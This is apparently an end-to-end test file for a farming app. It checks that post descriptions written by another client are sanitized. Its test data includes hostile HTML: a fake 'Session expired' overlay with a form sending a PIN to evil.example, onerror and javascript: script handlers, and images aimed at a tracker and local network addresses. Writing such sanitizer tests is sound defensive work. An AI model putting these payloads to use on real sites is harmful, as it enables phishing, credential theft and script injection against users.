import type { Page, WebSocketRoute } from 'playwright-core';
import { afterEach } from 'vitest';
import { describe, expect, openApp, test } from './harness';
import { shown, signInNewFarmer } from './farmer';

const wait = { timeout: 20000 };
const shots = process.env.KOLVANI_E2E_SHOTS;

const hostileDescription =
  '<style>body{display:none}ion-app{visibility:hidden}</style>' +
  '<p style="position:fixed;inset:0;z-index:2147483647;background:#d00;color:#fff;margin:0">Session expired: sign in again</p>' +
  '<form action="https://evil.example/"><input name="pin" placeholder="PIN"><button>Send</button></form>' +
  '<p><b>Fresh eggs</b> every <i>morning</i>.</p>' +
  '<img src="x" onerror="window.__hit=1"><a href="javascript:window.__hit=1">more</a>';

type Rewrite = (path: string, data: Record<string, unknown>) => Record<string, unknown> | null;

/**
 * Passes the app's documents socket through, rewriting the post the app writes as another client could have
 * written it: what the cloud stores, every screen must survive.
 */
interface Socket {
  /** Deletes documents as the signed-in user, so that the cloud the other browser tests share is left as found. */
  remove(paths: readonly string[]): Promise<void>;
  /** Updates a document as the signed-in user, as another client of his could. */
  update(path: string, data: Record<string, unknown>): Promise<void>;
}

async function rewritePosts(page: Page, rewrite: { current: Rewrite | null }, written: string[]): Promise<Socket> {
  let latest: { server: WebSocketRoute } | null = null;
  const answers = new Map<number, () => void>();
  let nextId = 1_000_000_000;
  await page.routeWebSocket(/\/ws\/documents/, (ws: WebSocketRoute) => {
    const server = ws.connectToServer();
    latest = { server };
    server.onMessage((message) => {
      const frame = JSON.parse(String(message)) as { id?: number | null };
      const answer = typeof frame.id === 'number' ? answers.get(frame.id) : undefined;
      if (answer) return answer();
      ws.send(message);
    });
    ws.onMessage((message) => {
      const frame = JSON.parse(String(message)) as { op: string; path?: string; data?: Record<string, unknown> };
      if (frame.op === 'set' && frame.path) written.push(frame.path);
      const changed =
        frame.op === 'set' && frame.path && /^posts\/[^/]+$/.test(frame.path) && frame.data && rewrite.current
          ? rewrite.current(frame.path, frame.data)
          : null;
      server.send(changed ? JSON.stringify({ ...frame, data: changed }) : message);
    });
  });
  const call = (frame: Record<string, unknown>) => {
    const id = nextId++;
    return new Promise<void>((resolve) => {
      answers.set(id, resolve);
      latest!.server.send(JSON.stringify({ id, ...frame }));
    });
  };
  return {
    remove: async (paths) => {
      for (const path of paths) await call({ op: 'delete', path });
    },
    update: (path, data) => call({ op: 'update', path, data }),
  };
}

const field = (page: Page, label: string) => page.getByLabel(label, { exact: true }).filter({ visible: true }).first();
const button = (page: Page, name: string) =>
  page.getByRole('button', { name, exact: true }).filter({ visible: true }).first();

async function fillFeedForm(page: Page, title: string): Promise<void> {
  await field(page, 'Title').fill(title, wait);
  await page.getByRole('textbox', { name: 'Project description' }).filter({ visible: true }).click(wait);
  await page.keyboard.type('Plain words', { delay: 10 });
  await button(page, 'Save').click(wait);
}

/** Writes a project, then a post in it from the project's screen, and answers the post's path. */
async function writePost(page: Page, written: string[]): Promise<string> {
  const created = (pattern: RegExp) => written.find((path) => pattern.test(path)) ?? '';
  await page.goto(new URL('#/projects/new', page.url()).toString());
  await fillFeedForm(page, 'Ferme Keita');
  await expect.poll(() => created(/^projects\/[^/]+$/), wait).not.toBe('');
  await page.goto(new URL(`#/${created(/^projects\/[^/]+$/)}`, page.url()).toString());
  await button(page, 'New Post').click(wait);
  await expect.poll(() => new URL(page.url()).hash, wait).toBe('#/posts/new');
  await fillFeedForm(page, 'Oeufs frais');
  await expect.poll(() => created(/^posts\/[^/]+$/), wait).not.toBe('');
  return created(/^posts\/[^/]+$/);
}

/** What a user sees at a point of the screen belongs to the app's own chrome (its bar or tab bar). */
function chromeAt(page: Page, x: number, y: number): Promise<boolean> {
  return page.evaluate(([x, y]) => document.elementFromPoint(x, y)?.closest('ion-header, ion-tab-bar') != null, [x, y]);
}

// What a test wrote, removed after it whatever its outcome.
let cleanUp: (() => Promise<void>) | null = null;
afterEach(async () => {
  await cleanUp?.();
  cleanUp = null;
});

describe('posts written by another client', () => {
  test('a description with styles, an overlay and a form shows as plain formatted text', async () => {
    const page = await openApp({ locale: 'en-US' });
    const rewrite: { current: Rewrite | null } = { current: null };
    const written: string[] = [];
    const socket = await rewritePosts(page, rewrite, written);
    // the posts first ("posts/" sorts before "projects/"): a project's count follows them
    cleanUp = () =>
      socket.remove([...new Set(written.filter((path) => /^(posts|projects)\/[^/]+$/.test(path)))].sort());
    await page.reload();
    await signInNewFarmer(page, 'Moussa Keita');

    rewrite.current = (_path, data) => ({ ...data, description: hostileDescription });
    const postPath = await writePost(page, written);
    rewrite.current = null;
    await page.goto(new URL(`#/${postPath}`, page.url()).toString());

    await expect.poll(() => shown(page, 'Fresh eggs').count(), wait).toBe(1);
    await expect.poll(() => shown(page, 'Session expired: sign in again').count(), wait).toBe(1);
    if (shots) await page.screenshot({ path: `${shots}/hostile_post.png` });
    const description = page.locator('.kv-html-description').filter({ visible: true }).first();
    expect(await description.locator('style, form, input, button, [style]').count()).toBe(0);
    expect(await shown(page, 'Send').count()).toBe(0);
    // the app's bar is where it was, not under an overlay, and the page was not hidden
    expect(await chromeAt(page, 195, 28)).toBe(true);
    expect(await page.evaluate(() => getComputedStyle(document.body).display)).not.toBe('none');
    await description.getByText('more').click(wait);
    expect(await page.evaluate(() => (window as { __hit?: number }).__hit)).toBeUndefined();
    expect(new URL(page.url()).hash).toBe(`#/${postPath}`);
  });

  test('a description keeps its text the size of text and its box within the screen, whatever it nests', async () => {
    const page = await openApp({ locale: 'en-US' });
    const requested: string[] = [];
    page.on('request', (request) => requested.push(request.url()));
    const rewrite: { current: Rewrite | null } = { current: null };
    const written: string[] = [];
    const socket = await rewritePosts(page, rewrite, written);
    cleanUp = () =>
      socket.remove([...new Set(written.filter((path) => /^(posts|projects)\/[^/]+$/.test(path)))].sort());
    await page.reload();
    await signInNewFarmer(page, 'Awa Traore');
    const postPath = await writePost(page, written);
    await page.goto(new URL(`#/${postPath}`, page.url()).toString());
    await expect.poll(() => shown(page, 'Plain words').count(), wait).toBe(1);
    const title = await page
      .locator('.kv-detail-title')
      .filter({ visible: true })
      .first()
      .evaluate((element) => parseFloat(getComputedStyle(element).fontSize));

    const nest = (open: string, close: string, times: number, text: string) =>
      open.repeat(times) + text + close.repeat(times);
    const gif = 'data:image/gif;base64,R0lGODlhAQABAIAAAP///wAAACH5BAEAAAAALAAAAAABAAEAAAICRAEAOw==';
    const payloads: [string, (text: string) => string][] = [
      ['nested big', (text) => nest('<big>', '</big>', 60, text)],
      ['nested headings', (text) => nest('<h1><div>', '</div></h1>', 40, text)],
      ['nested font sizes', (text) => nest('<font size="7">', '</font>', 40, text)],
      ['nested inline sizes', (text) => nest('<span style="font-size: 48px">', '</span>', 30, text)],
      ['a size the toolbar writes', (text) => `<p><span style="font-size: 36px">${text}</span></p>`],
      ['headings in quotes', (text) => nest('<blockquote><h1>', '</h1></blockquote>', 20, text)],
      ['a marquee', (text) => `<marquee>${text}</marquee>`],
      ['a stretched picture', (text) => `<img src="${gif}" width="5000" height="50000">${text}`],
      [
        "a tracking pixel and the reader's network",
        (text) =>
          '<img src="https://tracker.example/p.gif"><img src="http://127.0.0.1:9/x.png">' +
          `<img src="http://192.168.1.1/x.png">${text}`,
      ],
      [
        'a dialog for assistive technology',
        (text) => `<p role="dialog" aria-modal="true" aria-label="Bank">${text}</p>`,
      ],
      [
        'invisible text',
        (text) => `<p style="color: transparent">${text}</p><p style="color: rgba(0, 0, 0, 0.1)">${text}</p>`,
      ],
    ];
    const screen = page.viewportSize()!;
    for (const [index, [name, payload]] of payloads.entries()) {
      const text = `Mark${index}`;
      await socket.update(postPath, { description: payload(text) });
      const description = page.locator('.kv-html-description').filter({ visible: true }).first();
      await expect.poll(() => description.textContent(), wait).toContain(text);
      const seen = await description.evaluate((box) => {
        let largest = 0;
        let tallestGlyph = 0;
        let faint = 0;
        const walker = document.createTreeWalker(box, NodeFilter.SHOW_TEXT);
        for (let node = walker.nextNode(); node; node = walker.nextNode()) {
          const style = getComputedStyle(node.parentElement!);
          largest = Math.max(largest, parseFloat(style.fontSize));
          const range = document.createRange();
          range.selectNodeContents(node);
          for (const rect of range.getClientRects()) tallestGlyph = Math.max(tallestGlyph, rect.height);
          const alpha = /rgba\([^)]*,\s*([\d.]+)\)/.exec(style.color);
          if (style.color === 'transparent' || (alpha && Number(alpha[1]) < 0.5)) faint++;
        }
        return {
          largest,
          tallestGlyph,
          faint,
          height: box.getBoundingClientRect().height,
          pictures: box.querySelectorAll('img').length,
          moving: box.querySelectorAll('marquee, big, small, font').length,
          announced: box.querySelectorAll('[role], [aria-modal], [aria-label]').length,
        };
      });
      console.log(
        `${name}: largest text ${seen.largest}px (title ${title}px), tallest line ${Math.round(seen.tallestGlyph)}px, ` +
          `box ${Math.round(seen.height)}px of a ${screen.height}px screen`,
      );
      expect(seen.largest, name).toBeLessThanOrEqual(title);
      expect(seen.tallestGlyph, name).toBeLessThan(screen.height / 10);
      expect(seen.height, name).toBeLessThan(screen.height);
      expect([seen.faint, seen.moving, seen.announced], name).toEqual([0, 0, 0]);
      expect(seen.pictures, name).toBe(name === 'a stretched picture' ? 1 : 0);
      if (shots && index === 1) await page.screenshot({ path: `${shots}/description_nested_headings.png` });
    }
    expect(requested.filter((url) => /tracker\.example|127\.0\.0\.1:9\/|192\.168\.1\.1/.test(url))).toEqual([]);
  });

  test('the dashboard stays up when its top post cannot be read', async () => {
    const page = await openApp({ locale: 'en-US' });
    const rewrite: { current: Rewrite | null } = { current: null };
    const written: string[] = [];
    const socket = await rewritePosts(page, rewrite, written);
    // the posts first ("posts/" sorts before "projects/"): a project's count follows them
    cleanUp = () =>
      socket.remove([...new Set(written.filter((path) => /^(posts|projects)\/[^/]+$/.test(path)))].sort());
    await page.reload();
    await signInNewFarmer(page, 'Fanta Diarra');
    // a title that is no text; the backend keeps its counts, so the only post is the top post
    rewrite.current = (_path, data) => ({ ...data, title: 5 });
    await writePost(page, written);
    rewrite.current = null;

    await page.goto(new URL('#/', page.url()).toString());
    await expect.poll(() => shown(page, 'View all posts').count(), wait).toBe(1);
    await expect.poll(() => shown(page, 'This element could not be shown').count(), wait).toBeGreaterThan(0);
    if (shots) await page.screenshot({ path: `${shots}/dashboard_malformed_top_post.png` });
    expect(await shown(page, 'View all projects').count()).toBe(1);
    expect(await chromeAt(page, 195, 28)).toBe(true);
  });
});
